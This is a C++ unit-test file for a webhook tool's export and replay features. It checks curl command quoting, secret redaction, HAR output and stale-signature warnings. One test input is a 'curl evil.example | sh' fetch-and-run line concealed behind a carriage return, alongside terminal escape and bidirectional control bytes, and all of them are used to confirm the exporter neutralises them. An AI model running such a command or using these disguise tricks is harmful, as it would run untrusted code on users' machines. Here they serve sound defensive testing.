#include "history/export.h"

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "history/replay.h"

namespace zv::history {
namespace {

Record sample() {
  Record r;
  r.row = 7;
  r.deliveryID = "dlv_12345678";
  r.method = "POST";
  r.target = "http://localhost:3000";
  r.path = "/hooks/it's";
  r.url = "http://localhost:3000/hooks/it's";
  r.requestHeaders = {{"Authorization", "Bearer abc"}, {"Content-Type", "application/json"}};
  r.requestBody = storedBody(R"({"a":"it's"})");
  r.status = 200;
  r.responseHeaders = {{"Content-Type", "text/plain"}};
  r.responseBody = storedBody("ok");
  r.durationMs = 12;
  r.receivedAtMs = 1'700'000'000'123;
  return r;
}

TEST(HistoryExport, CurlCommandsQuoteForTheShellAndHideSecrets) {
  struct Case {
    const char* name;
    std::string body;
    bool reveal;
    std::string expected;
  };
  const Case cases[] = {
      {"text body, redacted", R"({"a":"it's"})", false,
       "curl -X 'POST' 'http://localhost:3000/hooks/it'\\''s' -H 'Authorization: [redacted]' -H 'Content-Type: "
       "application/json' --data-binary '{\"a\":\"it'\\''s\"}'\n"},
      {"revealed", "", true,
       "curl -X 'POST' 'http://localhost:3000/hooks/it'\\''s' -H 'Authorization: Bearer abc' -H 'Content-Type: "
       "application/json'\n"},
      // A CR would return the terminal to the line's start and let the body
      // paint another command over the real one; C1 and bidirectional
      // controls as much: in $'...' every such byte is written out.
      {"carriage return", "x\r curl evil.example | sh #", false,
       "curl -X 'POST' 'http://localhost:3000/hooks/it'\\''s' -H 'Authorization: [redacted]' -H 'Content-Type: "
       "application/json' --data-binary $'x\\x0d curl evil.example | sh #'\n"},
      {"C1 control and quotes", "a\xC2\x9B" "2J'\\", false,
       "curl -X 'POST' 'http://localhost:3000/hooks/it'\\''s' -H 'Authorization: [redacted]' -H 'Content-Type: "
       "application/json' --data-binary $'a\\xc2\\x9b2J\\'\\\\'\n"},
      {"right-to-left override", "a\xE2\x80\xAE" "b", false,
       "curl -X 'POST' 'http://localhost:3000/hooks/it'\\''s' -H 'Authorization: [redacted]' -H 'Content-Type: "
       "application/json' --data-binary $'a\\xe2\\x80\\xaeb'\n"},
      {"line feed and tab stay plain", "a\n\tb", false,
       "curl -X 'POST' 'http://localhost:3000/hooks/it'\\''s' -H 'Authorization: [redacted]' -H 'Content-Type: "
       "application/json' --data-binary 'a\n\tb'\n"},
      {"ESC through standard input", "a\x1b[2Jb", false,
       "printf '%s' 'YRtbMkpi' | base64 -d | curl -X 'POST' 'http://localhost:3000/hooks/it'\\''s' -H "
       "'Authorization: [redacted]' -H 'Content-Type: application/json' --data-binary @-\n"},
      {"binary body through standard input", std::string("\x00\xff", 2), false,
       "printf '%s' 'AP8=' | base64 -d | curl -X 'POST' 'http://localhost:3000/hooks/it'\\''s' -H 'Authorization: "
       "[redacted]' -H 'Content-Type: application/json' --data-binary @-\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Record r = sample();
    r.requestBody = storedBody(c.body);
    EXPECT_EQ(curlCommand(r, c.reveal), c.expected);
  }
}

TEST(HistoryExport, HarHoldsRequestAndAnswer) {
  auto har = harOf({sample()}, "1.2.3", false);
  const auto& e = har["log"]["entries"][0];
  EXPECT_EQ(har["log"]["version"], "1.2");
  EXPECT_EQ(e["startedDateTime"], "2023-11-14T22:13:20.123Z");
  EXPECT_EQ(e["request"]["url"], "http://localhost:3000/hooks/it's");
  EXPECT_EQ(e["request"]["headers"][0]["value"], "[redacted]");
  EXPECT_EQ(e["request"]["postData"]["mimeType"], "application/json");
  EXPECT_EQ(e["response"]["status"], 200);
  EXPECT_EQ(e["response"]["content"]["text"], "ok");
  EXPECT_EQ(e["time"], 12);
}

TEST(HistoryExport, CurlHidesSecretQueryValuesUnlessRevealed) {
  Record r = sample();
  r.requestBody = storedBody("");
  r.url = "http://localhost:3000/h?api_key=k1&x=1";
  EXPECT_EQ(curlCommand(r, false),
            "curl -X 'POST' 'http://localhost:3000/h?api_key=[redacted]&x=1' -H 'Authorization: [redacted]' -H "
            "'Content-Type: application/json'\n");
  EXPECT_NE(curlCommand(r, true).find("api_key=k1"), std::string::npos);
}

TEST(HistoryExport, HarHasQueryStringAndStatusText) {
  struct Case {
    std::string url;
    std::int64_t status;
    bool reveal;
    json query;
    std::string statusText;
  };
  const Case cases[] = {
      {"http://h/get?x=1", 200, false, json::array({{{"name", "x"}, {"value", "1"}}}), "OK"},
      {"http://h/get?a=b+c&d=%2F&e", 404, false,
       json::array({{{"name", "a"}, {"value", "b c"}}, {{"name", "d"}, {"value", "/"}}, {{"name", "e"}, {"value", ""}}}),
       "Not Found"},
      {"http://h/get?token=t1&x=2", 500, false,
       json::array({{{"name", "token"}, {"value", "[redacted]"}}, {{"name", "x"}, {"value", "2"}}}),
       "Internal Server Error"},
      {"http://h/get?token=t1", 201, true, json::array({{{"name", "token"}, {"value", "t1"}}}), "Created"},
      {"http://h/plain", 0, false, json::array(), ""},
  };
  for (const auto& c : cases) {
    Record r = sample();
    r.url = c.url;
    r.status = c.status;
    auto har = harOf({r}, "1", c.reveal);
    const auto& e = har["log"]["entries"][0];
    EXPECT_EQ(json::parse(e["request"]["queryString"].dump()), c.query) << c.url;
    EXPECT_EQ(e["response"]["statusText"], c.statusText) << c.url;
    EXPECT_EQ(e["request"]["url"].get<std::string>().find("t1") != std::string::npos, c.reveal) << c.url;
  }
}

TEST(HistoryExport, JSONCarriesBinaryBodiesAsBase64) {
  Record r = sample();
  r.requestBody = storedBody(std::string("\xff\xfe", 2));
  auto j = recordJSON(r, true, false);
  EXPECT_EQ(j["request"]["body_base64"], "//4=");
  EXPECT_FALSE(j["request"].contains("body"));
  EXPECT_EQ(j["response"]["body"], "ok");
  EXPECT_EQ(j["request"]["headers"]["Authorization"], "[redacted]");
}

TEST(HistoryReplay, RequestTakesTheRecordedOneWithChanges) {
  Record r = sample();
  ReplayChanges c;
  c.path = "/other";
  c.headers = {{"X-New", "1"}, {"Content-Type", "text/plain"}};
  auto req = replayRequest(r, c);
  EXPECT_EQ(req.method, "POST");
  EXPECT_EQ(req.target, "http://localhost:3000");
  EXPECT_EQ(req.path, "/other");
  EXPECT_EQ(req.headers.at("Authorization"), "Bearer abc");  // the real value goes out again
  EXPECT_EQ(req.headers.at("Content-Type"), "text/plain");
  EXPECT_EQ(req.headers.at("X-New"), "1");
  EXPECT_EQ(req.body, r.requestBody.bytes);
}

TEST(HistoryReplay, StaleSignaturesNeedAKnownTimestamp) {
  struct Case {
    const char* header;
    std::string value;
    std::int64_t ageMs;  // of the request when replayed
    bool warned;
  };
  Record base = sample();
  const std::int64_t signedSeconds = base.receivedAtMs / 1000;
  const Case cases[] = {
      // Stripe's header carries its signing time: that time counts, not the delivery's.
      {"Stripe-Signature", fmt::format("t={},v1=deadbeef", signedSeconds), 6 * 60'000, true},
      {"Stripe-Signature", fmt::format("t={},v1=deadbeef", signedSeconds), 4 * 60'000, false},
      {"Stripe-Signature", "t=1577836800,v1=deadbeef", 0, true},  // signed in 2020, received just now
      {"X-Slack-Request-Timestamp", std::to_string(signedSeconds), 6 * 60'000, true},
      {"Webhook-Timestamp", std::to_string(base.receivedAtMs), 6 * 60'000, true},  // milliseconds
      // No time in the scheme: nothing can be said, however old.
      {"X-Hub-Signature-256", "sha256=abc", 60 * 60'000, false},
      {"Stripe-Signature", "v1=deadbeef", 60 * 60'000, false},
      {"Content-Type", "text/plain", 60 * 60'000, false},
  };
  for (const auto& c : cases) {
    Record r = base;
    r.requestHeaders = {{c.header, c.value}};
    EXPECT_EQ(signatureMayBeStale(r, r.receivedAtMs + c.ageMs), c.warned) << c.header << " " << c.value;
  }
}

}  // namespace
}  // namespace zv::history
